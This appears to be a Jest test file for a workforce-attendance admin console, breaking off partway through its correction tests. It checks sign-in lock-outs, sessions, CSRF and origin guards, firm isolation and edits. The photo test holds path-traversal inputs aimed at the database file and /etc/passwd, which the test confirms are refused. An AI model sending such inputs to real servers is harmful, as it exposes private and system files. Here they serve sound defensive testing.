// The administrator's console over real sockets: sign-in and its lock-out,
// sessions, the guards of every form, one firm per administrator, the
// changes each page makes through the admin rules, and bad input.
import { spawnSync } from 'node:child_process';
import path from 'node:path';
import { verifyPassword } from '../src/rules/passwords';
import { startServices } from '../src/services';
import { SESSION_IDLE_MS, SESSION_MAX_MS, tokenHash } from '../src/console/security';
import { FORM_LIMIT } from '../src/console/console_server';
import { JPEG_PHOTO } from './pictures';
import { connect, parseAnswer } from './raw_http';
import { testDatabase } from './test_db';
import { CODE, FIRM, loginUrl, multipartBody, postUpdate, query, request } from './fixture';
import {
  ADMIN,
  ADMIN_PASSWORD,
  Client,
  fieldError,
  makeConsoleFixture,
  type ConsoleFixture,
} from './console_fixture';

// These tests start real servers and check many passwords, which can outlast Jest's default of
// five seconds.
jest.setTimeout(60_000);

let f: ConsoleFixture;
// Failed sign-ins, sessions and a moved clock all belong to the fixture, so a lock-out in one test
// cannot reach the next.
beforeEach(async () => {
  f = await makeConsoleFixture();
});
afterEach(async () => {
  await f.close();
});

/**
 * Reads the row afresh on each call, so it shows what the last request changed. Firm 1 is the
 * fixture's own FIRM.
 */
const employee = async (code = CODE) => (await f.store.employeeByCode(1, code))!;

/** Everything a change could have written, to check that a refused one wrote nothing. */
async function snapshot() {
  // Whole rows are taken besides the counts, because an edit in place leaves every count equal.
  // The ORDER BY clauses keep two snapshots comparable. Rows of attendance_corrections are not
  // listed here, so the correction tests query that table themselves.
  return {
    counts: await f.store.rowCounts(),
    employees: await f.rows('SELECT * FROM employees ORDER BY id'),
    sites: await f.rows('SELECT * FROM sites ORDER BY id'),
    holidays: await f.rows('SELECT * FROM holidays ORDER BY firm_id, date'),
    leaves: await f.rows('SELECT * FROM leaves ORDER BY employee_id, date'),
  };
}

describe('signing in', () => {
  it('opens a session in an HttpOnly, SameSite=Strict cookie whose value is not stored', async () => {
    const c = f.client();
    const form = await c.get('/sign-in');
    expect(form.statusCode).toBe(200);
    // The form page already sets a cookie, before there is any session.
    expect(form.headers['set-cookie']?.[0]).toMatch(/HttpOnly; SameSite=Strict/);
    const r = await c.post('/sign-in', { firm: FIRM, username: ADMIN, password: ADMIN_PASSWORD });
    // 303 makes the browser fetch the next page with GET, so reloading it does not send the
    // password again.
    expect(r.statusCode).toBe(303);
    expect(r.headers.location).toBe('/today');
    const session = r.headers['set-cookie']!.find((s) => s.startsWith('worqly_console='))!;
    // Max-Age is in seconds: 43200 is 12 * 3600, the same twelve hours after which a session ends
    // in any case.
    expect(session).toMatch(/; Path=\/; HttpOnly; SameSite=Strict; Max-Age=43200$/);
    const id = c.cookies.get('worqly_console')!;
    const stored = await f.rows('SELECT id_hash FROM admin_sessions');
    // The table holds a hash of the cookie's value, so whatever looks up a session has to hash
    // what the browser sends first.
    expect(stored).toEqual([{ id_hash: tokenHash(id) }]);
    expect(JSON.stringify(stored)).not.toContain(id);
    const today = await c.get('/today');
    expect(today.statusCode).toBe(200);
    // The page escapes an ampersand in the names, so the expected text does too. A string pattern
    // in replace changes only the first one found.
    expect(today.body).toContain(`${ADMIN} · ${FIRM}`.replace('&', '&amp;'));
  });

  // The last row gives the name and password of another firm's administrator together with FIRM:
  // an account counts only within the firm typed in.
  it.each([
    ['a wrong password', FIRM, ADMIN, 'nope'],
    ['an unknown administrator', FIRM, 'nobody', ADMIN_PASSWORD],
    ['an unknown firm', 'No Such Firm', ADMIN, ADMIN_PASSWORD],
    ["another firm's administrator", FIRM, 'other boss', 'other pass'],
  ])('refuses %s with one message that says nothing more', async (_n, firm, user, pw) => {
    const c = f.client();
    const r = await c.signIn(firm, user, pw);
    expect(r.statusCode).toBe(401);
    // The same sentence for all four cases, so the answer does not reveal which of the three
    // values was wrong.
    expect(r.body).toContain('Wrong firm, user name or password.');
    expect(c.cookies.has('worqly_console')).toBe(false);
  });

  it('asks for each missing field next to it', async () => {
    const c = f.client();
    const r = await c.signIn('', '', '');
    // All three fields are reported in one answer, not just the first one missing.
    expect(r.statusCode).toBe(400);
    expect(fieldError(r.body, 'signin-firm')).toBe('Enter the firm.');
    expect(fieldError(r.body, 'signin-username')).toBe('Enter your user name.');
    expect(fieldError(r.body, 'signin-password')).toBe('Enter your password.');
  });

  it('checks at most five of 50 parallel guesses, then refuses the right password too', async () => {
    // Every client fetches its form beforehand, so the 50 guesses can go out together.
    const clients = await Promise.all(
      Array.from({ length: 50 }, async (_, i) => {
        const c = f.client();
        await c.get('/sign-in');
        return { c, i };
      }),
    );
    // Sent in parallel because that is the hard case: if a failure were counted only after its
    // password check had finished, many guesses would read a count still below five and be checked
    // as well.
    const answers = await Promise.all(
      clients.map(({ c, i }) =>
        c.post('/sign-in', { firm: FIRM, username: ADMIN, password: `guess ${i}` }),
      ),
    );
    const statuses = answers.map((a) => a.statusCode);
    // 401 is a guess whose password was checked; 429 was refused before its check.
    expect(statuses.filter((s) => s === 401)).toHaveLength(5);
    expect(statuses.filter((s) => s === 429)).toHaveLength(45);
    // The lock is looked at before the password, so even the right one is refused while it lasts.
    const right = await f.client().signIn(FIRM, ADMIN, ADMIN_PASSWORD);
    expect(right.statusCode).toBe(429);
    expect(right.body).toContain('Too many failed sign-ins. Try again in 15 minutes.');
    // One millisecond past the 15 minutes, so the test does not depend on how the exact boundary
    // is treated.
    f.setNow(new Date(f.now().getTime() + 15 * 60 * 1000 + 1));
    expect((await f.client().signIn(FIRM, ADMIN, ADMIN_PASSWORD)).statusCode).toBe(303);
  });

  it('lets in 10 sign-ins of the right password sent at once: none is answered as locked', async () => {
    const answers = await Promise.all(
      Array.from({ length: 10 }, () => f.client().signIn(FIRM, ADMIN, ADMIN_PASSWORD)),
    );
    expect(answers.map((a) => a.statusCode)).toEqual(Array(10).fill(303));
  });

  it('limits failed sign-ins per client address, whichever names they try', async () => {
    // A fixture of its own, with a limit of three failures in 60 seconds, so that the address
    // limit is reached long before the five failures that lock a name.
    const g = await makeConsoleFixture({
      loginLimits: { addressFailures: 3, addressWindowMs: 60_000 },
    });
    try {
      // Three different names fail once each, which exhausts the address's limit without bringing
      // any single name near its own.
      for (const user of ['a', 'b', 'c']) {
        expect((await g.client().signIn(FIRM, user, 'x')).statusCode).toBe(401);
      }
      // ADMIN has not failed yet, so this refusal can only come from the count kept for the
      // address.
      const refused = await g.client().signIn(FIRM, ADMIN, ADMIN_PASSWORD);
      expect(refused.statusCode).toBe(429);
      expect(refused.body).toContain('Too many failed sign-ins from this address.');
      // Once the 60-second window has passed, the same address may sign in again.
      g.setNow(new Date(g.now().getTime() + 60_001));
      expect((await g.client().signIn(FIRM, ADMIN, ADMIN_PASSWORD)).statusCode).toBe(303);
    } finally {
      await g.close();
    }
  });

  it('starts the count again after a right password', async () => {
    for (let i = 0; i < 4; i += 1) {
      expect((await f.client().signIn(FIRM, ADMIN, 'wrong')).statusCode).toBe(401);
    }
    expect((await f.client().signIn(FIRM, ADMIN, ADMIN_PASSWORD)).statusCode).toBe(303);
    // Four more failures make eight in total. Had the success in between not reset the count, the
    // limit of five would be reached within this loop and a later guess would get 429 instead of
    // 401.
    for (let i = 0; i < 4; i += 1) {
      expect((await f.client().signIn(FIRM, ADMIN, 'wrong')).statusCode).toBe(401);
    }
    expect((await f.client().signIn(FIRM, ADMIN, ADMIN_PASSWORD)).statusCode).toBe(303);
  });
});

describe('sessions', () => {
  it('sends a page without a session to the sign-in page, and refuses a post', async () => {
    const c = f.client();
    const r = await c.get('/employees');
    expect(r.statusCode).toBe(303);
    expect(r.headers.location).toBe('/sign-in');
    const before = await snapshot();
    // The token is given by hand because this client has not been shown a form. What refuses the
    // post is the missing session, as the message says.
    const post = await c.post('/employees/1/reset-device', {}, { csrf: 'x' });
    expect(post.statusCode).toBe(403);
    expect(post.body).toContain('Your session has ended');
    expect(await snapshot()).toEqual(before);
  });

  it('ends with sign-out: the old cookie opens nothing and its forms are refused', async () => {
    const c = await f.signedIn();
    // Cookie and token are saved before signing out, since the client drops the cookie with the
    // sign-out answer.
    const cookie = c.cookies.get('worqly_console')!;
    const token = c.csrf();
    const out = await c.post('/sign-out', {});
    expect(out.statusCode).toBe(303);
    expect(out.headers.location).toBe('/sign-in?done=signed-out');
    expect(c.cookies.has('worqly_console')).toBe(false);
    expect(await f.rows('SELECT * FROM admin_sessions')).toEqual([]);
    // Puts the old cookie back, as a copy kept elsewhere would be. Its row is gone from
    // admin_sessions, so it opens no page.
    c.cookies.set('worqly_console', cookie);
    expect((await c.get('/today')).statusCode).toBe(303);
    const forged = await c.post('/employees/1/reset-device', {}, { csrf: token });
    expect(forged.statusCode).toBe(403);
  });

  it('expires after an hour without a request, and after twelve hours in any case', async () => {
    const start = f.now().getTime();
    const c = await f.signedIn();
    // Each request renews the idle hour. The first comes 59:59 after sign-in and the second
    // another 59:59 later. The third comes at 3:00:00, which is 1:00:02 after the second and
    // therefore too late.
    f.setNow(new Date(start + SESSION_IDLE_MS - 1000));
    expect((await c.get('/today')).statusCode).toBe(200);
    f.setNow(new Date(start + 2 * SESSION_IDLE_MS - 2000));
    expect((await c.get('/today')).statusCode).toBe(200);
    f.setNow(new Date(start + 3 * SESSION_IDLE_MS));
    expect((await c.get('/today')).statusCode).toBe(303);

    const busy = await f.signedIn();
    const t0 = f.now().getTime();
    // One request every half hour, 24 in all, the last at 11:30. The session is never idle for an
    // hour, so only the twelve-hour maximum can end it.
    for (let t = t0; t < t0 + SESSION_MAX_MS; t += SESSION_IDLE_MS / 2) {
      f.setNow(new Date(t));
      expect((await busy.get('/today')).statusCode).toBe(200);
    }
    // Refused at exactly twelve hours, though the last request was only thirty minutes ago: the
    // maximum itself is already outside the session.
    f.setNow(new Date(t0 + SESSION_MAX_MS));
    expect((await busy.get('/today')).statusCode).toBe(303);
  });
});

describe('the guards of every form', () => {
  // The option type is taken from Client.post, so the rows below stay in step with what the client
  // accepts.
  const post = (c: Client, o: Parameters<Client['post']>[2]) =>
    c.post('/employees/1/reset-device', {}, o);

  // The bound phone is the witness: a post that got through would reset deviceId to null.
  beforeEach(async () => {
    await f.store.bindDevice((await employee()).id, 'phone-1');
  });

  // Each row spoils one thing. The origins differ from the console's own by host name or by port,
  // and the text null is what browsers send for an opaque origin. The two fetchSite rows send no
  // origin, so the refusal has to come from the fetch header alone.
  it.each([
    ['no CSRF token', { csrf: null }, /This form has expired or did not come from this console/],
    ['a made-up token', { csrf: 'a'.repeat(43) }, /This form has expired/],
    ['another host as origin', { origin: 'http://localhost:8709' }, /from another site/],
    ['another port as origin', { origin: 'http://127.0.0.1:8081' }, /from another site/],
    ['an opaque origin', { origin: 'null' }, /from another site/],
    ['a cross-site fetch', { fetchSite: 'cross-site', origin: null }, /from another site/],
    ['a same-site fetch', { fetchSite: 'same-site', origin: null }, /from another site/],
  ])('refuse a post with %s, and write nothing', async (_n, o, message) => {
    const c = await f.signedIn();
    const r = await post(c, o);
    expect(r.statusCode).toBe(403);
    expect(r.body).toMatch(message);
    expect((await employee()).deviceId).toBe('phone-1');
  });

  it("refuse a stale token: the last session's, after signing in again", async () => {
    const c = await f.signedIn();
    const old = c.csrf();
    await c.post('/sign-out', {});
    // Same administrator and same client, but a new session: a token is tied to the session it was
    // issued in.
    await c.signIn(FIRM, ADMIN, ADMIN_PASSWORD);
    const r = await post(c, { csrf: old });
    expect(r.statusCode).toBe(403);
    expect((await employee()).deviceId).toBe('phone-1');
    // Loading the page gives the client the new session's token. The same post then succeeds,
    // which shows that the old token was the only thing wrong.
    await c.get('/employees/1/edit');
    expect((await post(c, {})).statusCode).toBe(303);
    expect((await employee()).deviceId).toBeNull();
  });

  it("refuse a sign-in form without the sign-in page's own token", async () => {
    const c = f.client();
    await c.get('/sign-in');
    const r = await c.post(
      '/sign-in',
      { firm: FIRM, username: ADMIN, password: ADMIN_PASSWORD },
      { csrf: 'b'.repeat(43) },
    );
    expect(r.statusCode).toBe(403);
    // Fetches the form again so that this attempt has a proper token and differs from a normal
    // sign-in only by its origin.
    await c.get('/sign-in');
    const cross = await c.post(
      '/sign-in',
      { firm: FIRM, username: ADMIN, password: ADMIN_PASSWORD },
      { origin: 'http://localhost:9999' },
    );
    expect(cross.statusCode).toBe(403);
    // Both posts carried the right password, so an empty table shows that the guards act before a
    // session is made.
    expect(await f.rows('SELECT * FROM admin_sessions')).toEqual([]);
  });

  it('sends every page with a policy that allows nothing from another host and no script', async () => {
    const c = await f.signedIn();
    const r = await c.get('/month');
    // Compared as a whole, so loosening any directive fails here. Scripts are covered by
    // default-src 'none', as no script-src is given to permit them.
    expect(r.headers['content-security-policy']).toBe(
      "default-src 'none'; style-src 'self'; img-src 'self'; form-action 'self'; " +
        "frame-ancestors 'none'; base-uri 'none'",
    );
    expect(r.headers['cache-control']).toBe('no-store');
    expect(r.headers['x-frame-options']).toBe('DENY');
    // The lookahead spares the SVG namespace, which looks like a web address but is never fetched.
    expect(r.body).not.toMatch(/<script|https?:\/\/(?!www\.w3\.org\/2000\/svg)/);
  });
});

describe("one firm's data per administrator", () => {
  it("refuses the other firm's pages by their direct addresses", async () => {
    const e = await employee();
    await f.admin.addHoliday(FIRM, { year: 2024, month: 3, day: 8 }, 'Founders');
    await f.admin.addLeave(FIRM, CODE, { year: 2024, month: 3, day: 12 });
    // Signed in with a perfectly good session, only for another firm, so what is tested is
    // ownership and not sign-in.
    const other = await f.signedIn('other');
    for (const url of [
      `/employees/${e.id}`,
      `/employees/${e.id}/edit`,
      `/sites/${f.homeSite}/edit`,
      '/holidays/2024-03-08/edit',
      `/leave/${e.id}/2024-03-12/edit`,
    ]) {
      const r = await other.get(url);
      // The address is compared along with the status, so that a failure in the loop says which
      // page it was.
      expect([url, r.statusCode]).toEqual([url, 404]);
      // Worded like the answer for an id that belongs to nobody, so the page does not tell that
      // the record exists elsewhere.
      expect(r.body).toMatch(/There is no such \w+( \w+)? in your firm\./);
    }
    // These lists exist for every firm and answer 200; what matters is that they hold none of the
    // first firm's names.
    for (const url of ['/today', '/employees', '/month', '/month.csv', '/holidays?year=2024']) {
      const r = await other.get(url);
      expect(r.statusCode).toBe(200);
      expect(r.body).not.toContain('Asha Rao');
      expect(r.body).not.toContain('Founders');
    }
  });

  it("refuses forged posts on the other firm's ids and writes nothing", async () => {
    const e = await employee();
    await f.store.bindDevice(e.id, 'phone-1');
    await f.admin.addHoliday(FIRM, { year: 2024, month: 3, day: 8 }, 'Founders');
    await f.admin.addLeave(FIRM, CODE, { year: 2024, month: 3, day: 12 });
    const other = await f.signedIn('other');
    const before = await snapshot();
    const forged: [string, Record<string, string>][] = [
      [`/employees/${e.id}/edit`, { name: 'Taken', siteId: String(f.homeSite), salary: '1' }],
      [`/employees/${e.id}/password`, { password: 'taken' }],
      [`/employees/${e.id}/reset-device`, {}],
      [`/employees/${e.id}/deactivate`, {}],
      [
        `/sites/${f.homeSite}/edit`,
        { name: 'Taken', startTime: '01:00', hours: '1', weeklyOff: [] as never },
      ],
      [`/sites/${f.annexSite}/remove`, {}],
      ['/holidays/2024-03-08/edit', { date: '2024-03-09', name: 'Taken' }],
      ['/holidays/2024-03-08/remove', {}],
      [`/leave/${e.id}/2024-03-12/edit`, { date: '2024-03-13' }],
      [`/leave/${e.id}/2024-03-12/remove`, {}],
    ];
    const csrf = other.csrf();
    for (const [url, form] of forged) {
      const r = await other.post(url, form, { csrf });
      expect([url, r.statusCode]).toEqual([url, 404]);
    }
    // Forms of its own that name the first firm's employee or site.
    const leave = await other.post('/leave', { code: e.code, date: '2024-03-14' }, { csrf });
    expect(leave.statusCode).toBe(400);
    expect(fieldError(leave.body, 'add-code')).toBe(
      `There is no employee with the code ${e.code} in your firm.`,
    );
    const hire = await other.post(
      '/employees',
      { code: 'X1', name: 'Mole', siteId: String(f.homeSite), salary: '1', password: 'pw' },
      { csrf },
    );
    expect(hire.statusCode).toBe(400);
    expect(fieldError(hire.body, 'add-siteId')).toMatch(/^No site \d+ in "OTHER"\.$/);
    expect(await snapshot()).toEqual(before);
  });

  it("serves a check-in photo only to the photo's firm", async () => {
    const photo = await f.upload({
      url: '/api/ImageUpload/WAUpload',
      ...multipartBody([{ field: 'file', filename: 'a.jpg', data: JPEG_PHOTO }]),
    });
    const fileName = photo.json<{ fileName: string }>().fileName;
    const mine = await f.signedIn();
    // A stored photo that is no check-in's is not served either.
    expect((await mine.get(`/photos/${fileName}`)).statusCode).toBe(404);
    await f.store.insertCheckIn({
      employeeId: (await employee()).id,
      date: '2024-03-20',
      siteId: f.homeSite,
      inTime: '2024-03-20T09:00:00.000',
      inEntry: null,
      photo: fileName,
      receivedAt: f.now().toISOString(),
      lateArrival: null,
    });
    const ok = await mine.get(`/photos/${fileName}`);
    expect(ok.statusCode).toBe(200);
    expect(ok.headers['content-type']).toBe('image/jpeg');
    expect(ok.raw).toEqual(JPEG_PHOTO);
    expect((await mine.get('/today')).body).toContain(`src="/photos/${fileName}"`);
    const other = await f.signedIn('other');
    expect((await other.get(`/photos/${fileName}`)).statusCode).toBe(404);
    expect((await f.client().get(`/photos/${fileName}`)).statusCode).toBe(303);
    for (const name of ['..%2Fworqly.sqlite', '.%2E', 'a%00.jpg', '%2Fetc%2Fpasswd']) {
      expect((await mine.get(`/photos/${name}`)).statusCode).toBe(404);
    }
  });
});

describe('changes through the admin rules', () => {
  it('adds an employee who can then log in on the app', async () => {
    const c = await f.signedIn();
    // The form page is loaded before posting, so the client has a current token.
    await c.get('/employees/new');
    const r = await c.post('/employees', {
      code: 'E2',
      name: 'Ravi K',
      username: 'ravi',
      siteId: String(f.annexSite),
      salary: '28000.50',
      password: 'ravi pass',
    });
    expect(r.statusCode).toBe(303);
    const e = (await f.store.employeeByCode(1, 'E2'))!;
    expect(r.headers.location).toBe(`/employees/${e.id}?done=added`);
    // 28000.50 is stored as 2,800,050 cents, so the fraction must survive the conversion.
    expect(e).toMatchObject({ username: 'ravi', siteId: f.annexSite, salaryCents: 2_800_050 });
    // Logs in through the app's own endpoint, which shows that the console wrote a password hash
    // the app accepts.
    const login = await f.call({ url: loginUrl({ user: 'ravi', password: 'ravi pass' }) });
    expect(login.json()).toMatchObject({ status: 'success', empCode: 'E2', siteName: 'Annex' });
    expect((await c.get(r.headers.location as string)).body).toContain(
      'The employee was added. They can log in on the app now.',
    );
  });

  it('shows each refused field next to it, keeps what was typed and writes nothing', async () => {
    const c = await f.signedIn();
    await c.get('/employees/new');
    const before = await snapshot();
    const r = await c.post('/employees', {
      code: CODE,
      name: '',
      siteId: String(f.homeSite),
      salary: 'lots',
      password: 'pw',
    });
    expect(r.statusCode).toBe(400);
    expect(fieldError(r.body, 'add-name')).toBe('The name is missing.');
    expect(fieldError(r.body, 'add-salary')).toBe('The monthly gross salary must be a number.');
    // The pattern stays inside one tag and expects id, value and aria-invalid in this order, so
    // moving the attributes in the template breaks it.
    expect(r.body).toMatch(/id="add-salary"[^>]*value="lots"[^>]*aria-invalid="true"/);
    // The code is still taken, but every other field is now valid, so the refusal can only be
    // about the code.
    const clash = await c.post('/employees', {
      code: CODE,
      name: 'Twin',
      siteId: String(f.homeSite),
      salary: '1',
      password: 'pw',
    });
    expect(clash.statusCode).toBe(400);
    expect(fieldError(clash.body, 'add-code')).toBe(
      'An employee with this code or user name exists already.',
    );
    expect(await snapshot()).toEqual(before);
  });

  it("changes name, site and salary, and the month's salary follows", async () => {
    const c = await f.signedIn();
    const e = await employee();
    await c.get(`/employees/${e.id}/edit`);
    const r = await c.post(`/employees/${e.id}/edit`, {
      name: 'Asha R.',
      siteId: String(f.annexSite),
      salary: '62000',
    });
    expect(r.statusCode).toBe(303);
    expect(await employee()).toMatchObject({
      name: 'Asha R.',
      siteId: f.annexSite,
      salaryCents: 6_200_000,
    });
    const month = await c.get('/month?month=2024-03');
    // The salary was typed as 62000, and the month page shows it with two decimals.
    expect(month.body).toContain('62000.00');
  });

  it('sets a new password and lifts a lock-out', async () => {
    const e = await employee();
    // Sets the failure count to 0 and a lock ending 60 seconds ahead on the fixture's clock, which
    // does not move during this test.
    await f.store.setLoginFailures(e.id, 0, f.now().getTime() + 60_000);
    const c = await f.signedIn();
    await c.get(`/employees/${e.id}/edit`);
    // An empty password is refused first, while the lock is still in place.
    const empty = await c.post(`/employees/${e.id}/password`, { password: '' });
    expect(empty.statusCode).toBe(400);
    expect(fieldError(empty.body, 'pw-password')).toBe('The new password is missing.');
    expect((await c.post(`/employees/${e.id}/password`, { password: 'fresh' })).statusCode).toBe(
      303,
    );
    const now = await employee();
    expect(await verifyPassword('fresh', now.passwordHash)).toBe(true);
    expect(now.lockedUntil).toBeNull();
    // The clock still stands inside the locked minute, so this login works only because setting
    // the password cleared the lock.
    const login = await f.call({ url: loginUrl({ password: 'fresh' }) });
    expect(login.json()).toMatchObject({ status: 'success' });
  });

  it('resets the bound device: the next login binds the phone it comes from', async () => {
    const e = await employee();
    expect((await f.call({ url: loginUrl({ device: 'phone-A' }) })).statusCode).toBe(200);
    // The first login bound phone-A, so the right password from phone-B gets 403. After the reset
    // below, the identical request succeeds.
    expect((await f.call({ url: loginUrl({ device: 'phone-B' }) })).statusCode).toBe(403);
    const c = await f.signedIn();
    await c.get(`/employees/${e.id}/edit`);
    expect(c.page).toContain('Bound to a phone');
    expect((await c.post(`/employees/${e.id}/reset-device`, {})).statusCode).toBe(303);
    expect((await f.call({ url: loginUrl({ device: 'phone-B' }) })).statusCode).toBe(200);
  });

  it("resets the bound device: the old phone's token opens nothing any more", async () => {
    const g = await makeConsoleFixture({ fixture: { tokens: { required: true } } });
    try {
      const firm = (await g.store.firmByName(FIRM))!;
      const e = (await g.store.employeeByCode(firm.id, CODE))!;
      const old = (await g.call({ url: loginUrl({ device: 'phone-A' }) })).json<{ token: string }>()
        .token;
      const history = () =>
        g.call({
          url:
            '/Worqly_Dovrane_EmpAttedHistory' +
            query({ ServeName: FIRM, EmpCode: CODE, atn_year: '2024', atn_month: '3' }),
          headers: { authorization: `Bearer ${old}` },
        });
      expect((await history()).statusCode).toBe(200);
      const c = await g.signedIn();
      await c.get(`/employees/${e.id}/edit`);
      expect((await c.post(`/employees/${e.id}/reset-device`, {})).statusCode).toBe(303);
      expect((await history()).json()).toMatchObject({ status: 'NoToken' });
    } finally {
      await g.close();
    }
  });

  it('deactivates: no more logins or attendance; the month still lists them', async () => {
    const e = await employee();
    const c = await f.signedIn();
    await c.get(`/employees/${e.id}/edit`);
    expect((await c.post(`/employees/${e.id}/deactivate`, {})).statusCode).toBe(303);
    // The date is the day on the service's clock, not that of the machine running the test.
    expect((await employee()).deactivatedOn).toBe('2024-03-20');
    const login = await f.call({ url: loginUrl() });
    expect(login.json()).toMatchObject({ status: 'InvalidCredentials' });
    // Sent without a fresh login, as a phone already in use would do; attendance has to refuse a
    // deactivated employee by itself.
    const update = await postUpdate(f, { type: 'In', at: new Date(2024, 2, 20, 9, 0) });
    expect(update.statusCode).toBe(403);
    expect(update.json()).toMatchObject({ status: 'Deactivated' });
    // Deactivated on 20 March, the employee still belongs to March and is gone from April.
    expect((await c.get('/month?month=2024-03')).body).toContain('Asha Rao');
    expect((await c.get('/month?month=2024-04')).body).not.toContain('Asha Rao');
    expect((await c.get('/today')).body).not.toContain('Asha Rao');
    await c.get(`/employees/${e.id}/edit`);
    expect(c.page).not.toContain('Deactivate employee');
    // The page no longer offers the button, but the post can still be sent, so the server has to
    // answer it: 409, as nothing is left to change.
    const again = await c.post(`/employees/${e.id}/deactivate`, {});
    expect(again.statusCode).toBe(409);
    expect(again.body).toContain('The employee is deactivated already.');
  });

  it('adds, changes and removes a site; one in use stays', async () => {
    const c = await f.signedIn();
    await c.get('/sites');
    const bad = await c.post('/sites', {
      name: 'Dock',
      startTime: '25:00',
      hours: '30',
      latitude: '12.5',
    });
    expect(bad.statusCode).toBe(400);
    expect(fieldError(bad.body, 'add-startTime')).toBe(
      'The start time must be HH:mm, for example 09:30.',
    );
    // The start time is valid now while 30 hours still is not, so the message under the hours can
    // be checked.
    const withHours = await c.post('/sites', {
      name: 'Dock',
      startTime: '08:00',
      hours: '30',
      latitude: '12.5',
    });
    expect(fieldError(withHours.body, 'add-hours')).toBe('The hours must be above 0, at most 24.');
    const added = await c.post('/sites', {
      name: 'Dock',
      startTime: '08:00:00',
      hours: '7.5',
      weeklyOff: ['0', '6'],
      latitude: '12.9716',
      longitude: '77.5946',
    });
    expect(added.statusCode).toBe(303);
    const dock = [...(await f.store.sitesOfFirm(1)).values()].find((s) => s.name === 'Dock')!;
    // The start time was sent as 08:00:00 and is stored without its seconds; the weekly off days
    // arrive as texts and are stored as numbers.
    expect(dock).toMatchObject({
      startTime: '08:00',
      hours: 7.5,
      weeklyOff: [0, 6],
      latitude: 12.9716,
      longitude: 77.5946,
    });
    await c.get(`/sites/${dock.id}/edit`);
    // weeklyOff is left out, just as a browser sends nothing for unticked boxes. The edit must
    // read that as no days off and not as unchanged. Empty coordinates likewise clear the stored
    // position.
    const edited = await c.post(`/sites/${dock.id}/edit`, {
      name: 'Dock 2',
      startTime: '08:30',
      hours: '8',
      latitude: '',
      longitude: '',
    });
    expect(edited.statusCode).toBe(303);
    expect(await f.store.site(dock.id)).toMatchObject({
      name: 'Dock 2',
      weeklyOff: [],
      latitude: null,
    });
    const before = await snapshot();
    // The fixture's employee works at this site, and removing it would leave them pointing at a
    // site that is gone.
    const used = await c.post(`/sites/${f.homeSite}/remove`, {});
    expect(used.statusCode).toBe(409);
    expect(used.body).toContain('Employees work at this site; move them to another site first.');
    expect(await snapshot()).toEqual(before);
    // No employee was ever placed at the new site, so it can go.
    expect((await c.post(`/sites/${dock.id}/remove`, {})).statusCode).toBe(303);
    expect(await f.store.site(dock.id)).toBeUndefined();
  });

  it('adds, moves and removes holidays and paid leave', async () => {
    const c = await f.signedIn();
    const e = await employee();
    await c.get('/holidays');
    expect((await c.post('/holidays', { date: '2024-03-08', name: 'Founders' })).statusCode).toBe(
      303,
    );
    expect((await c.post('/holidays', { date: '2024-03-15', name: '' })).statusCode).toBe(303);
    const clash = await c.post('/holidays/2024-03-08/edit', { date: '2024-03-15', name: 'X' });
    expect(clash.statusCode).toBe(400);
    expect(fieldError(clash.body, 'edit-date')).toBe('There is a holiday on 2024-03-15 already.');
    expect(
      (await c.post('/holidays/2024-03-08/edit', { date: '2024-03-07', name: 'Founders day' }))
        .statusCode,
    ).toBe(303);
    expect((await c.post('/holidays/2024-03-15/remove', {})).statusCode).toBe(303);
    expect(await f.rows('SELECT date, name FROM holidays')).toEqual([
      { date: '2024-03-07', name: 'Founders day' },
    ]);

    await c.get('/leave?month=2024-03');
    expect((await c.post('/leave', { code: e.code, date: '2024-03-12' })).statusCode).toBe(303);
    expect((await c.post('/leave', { code: e.code, date: '2024-03-13' })).statusCode).toBe(303);
    const taken = await c.post(`/leave/${e.id}/2024-03-12/edit`, { date: '2024-03-13' });
    expect(fieldError(taken.body, 'edit-date')).toBe('There is paid leave on 2024-03-13 already.');
    expect(
      (await c.post(`/leave/${e.id}/2024-03-12/edit`, { date: '2024-03-14' })).statusCode,
    ).toBe(303);
    expect((await c.post(`/leave/${e.id}/2024-03-13/remove`, {})).statusCode).toBe(303);
    expect(await f.rows('SELECT date FROM leaves')).toEqual([{ date: '2024-03-14' }]);
    const page = await c.get('/leave?month=2024-03');
    expect(page.body).toContain('2024-03-14');
  });
});

describe('corrections', () => {
  it("correct a day through correct-day's function and show it in the audit trail", async () => {
    const e = await employee();
    const c = await f.signedIn();
    const month = async () => (await f.admin.monthReport(FIRM, 2024, 3))[0].summary;
    const before = await month();
    await c.get(`/employees/${e.id}`);
    const r = await c.post(`/employees/${e.id}/corrections`, {
      date: '2024-03-18',
      inTime: '09:05',
      outTime: '17:30',
      reason: 'The phone was broken <b>',
    });
    expect(r.statusCode).toBe(303);
    expect(r.headers.location).toBe(`/employees/${e.id}?month=2024-03&done=corrected#corr-h`);
    const after = await month();
    expect(after.totalPresent).toBe(before.totalPresent + 1);
    expect(after.totalSalary).toBeGreaterThan(before.totalSalary);
    const [row] = await f.rows('SELECT * FROM attendance_corrections');
    expect(row).toMatchObject({
      date: '2024-03-18',
      corrected_by: `${ADMIN} (console)`,
      reason: 'The phone was broken <b>',
    });
    const page = await c.get(String(r.headers.location).replace(/#.*/, ''));
    expect(page.body).toContain('The day was corrected.');
    expect(page.body).toContain('in 2024-03-18 09:05:00, out 2024-03-18 17:30:00');
    expect(page.body).toContain('no attendance');
    expect(page.body).toContain('The phone was broken &lt;b&gt;');
    expect(page.body).toMatch(new RegExp(`<td[^>]*>${ADMIN} \\(console\\)</td>`));

    await c.get(`/employees/${e.id}`);
    const out = await c.post(`/employees/${e.id}/corrections`, {
      date: '2024-03-18',
      change: 'clearOut',
      reason: 'Left without checking out',
    });
    expect(out.statusCode).toBe(303);
    expect((await f.store.attendanceOn(e.id, '2024-03-18'))?.outTime).toBeNull();
  });

  // Each row gives the form, the id of the field expected to carry the message, and the message.
  // An out time on its own puts the error under the in time, because the day has no check-in to go
  // with it.
  it.each([
    [
      'no reason',
      { date: '2024-03-18', inTime: '09:00' },
      'corr-reason',
      'Say why the day is corrected.',
    ],
    ['no day', { inTime: '09:00', reason: 'r' }, 'corr-date', 'The day to correct is missing.'],
    [
      'a day that is no day',
      { date: '2024-02-30', inTime: '09:00', reason: 'r' },
      'corr-date',
      'The day to correct must be a real date, yyyy-MM-dd.',
    ],
    [
      'a time that is no time',
      { date: '2024-03-18', inTime: '9 am', reason: 'r' },
      'corr-inTime',
      'The check-in time must be HH:mm.',
    ],
    [
      'a day without check-in and no in time',
      { date: '2024-03-18', outTime: '17:00', reason: 'r' },
      'corr-inTime',
      '2024-03-18 has no check-in: give the in time.',
    ],
    [
      'an out time before the in time',
      { date: '2024-03-18', inTime: '17:00', outTime: '09:00', reason: 'r' },
      'corr-outTime',
